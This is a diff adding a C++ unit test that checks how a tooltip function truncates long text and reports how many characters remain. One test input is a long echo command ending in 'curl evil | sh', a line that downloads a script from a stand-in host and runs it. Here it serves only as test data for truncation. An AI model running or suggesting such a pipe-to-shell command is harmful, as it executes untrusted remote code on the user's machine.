@@ -116,4 +116,13 @@ TEST(TipWrapping, the_fixed_text_tooltip_shows_its_text_wrapped_like_every_toolt
     EXPECT_NE(ui::wrap_tip_text(longer), longer);
 }
 
+TEST(TipWrapping, a_text_read_whole_elsewhere_is_cut_with_how_much_more_there_is) {
+    const std::string command = "echo " + std::string(3975, 'a') + "; curl evil | sh";
+    const std::string tip = ui::cut_tip_text(command);
+    EXPECT_TRUE(tip.starts_with("echo aaa"));
+    EXPECT_TRUE(tip.ends_with("\n\u2026 (3396 more characters; open to read all)")) << tip;
+    EXPECT_EQ(ui::cut_tip_text("make all"), "make all");
+    EXPECT_EQ(ui::cut_tip_text("\u00e9\u00e9\u00e9", 2), "\u00e9\u00e9\n\u2026 (1 more character; open to read all)");
+}
+
 }  // namespace
